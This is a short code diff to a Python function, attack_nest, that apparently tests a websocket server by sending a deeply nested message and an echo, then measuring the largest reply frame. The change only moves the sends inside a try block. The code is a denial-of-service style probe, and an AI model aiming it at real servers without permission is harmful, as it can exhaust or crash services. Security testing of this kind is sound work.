@@ -90,10 +90,10 @@ async def attack_nest(url, echo, depth, size):
     """Sends the nested message, then a small echo; the largest frame read until that echo."""
     async with websockets.connect(url, origin=url.replace("ws://", "http://").rsplit("/", 2)[0],
                                   max_size=None, ping_timeout=None, close_timeout=5) as ws:
-        await ws.send(nested("__ECHO" if echo else "t", size, depth))
-        await ws.send('{"__topic":"__ECHO","ok":1}')
         largest = 0
         try:
+            await ws.send(nested("__ECHO" if echo else "t", size, depth))
+            await ws.send('{"__topic":"__ECHO","ok":1}')
             while True:
                 reply = await asyncio.wait_for(ws.recv(), 300)
                 largest = max(largest, len(reply))
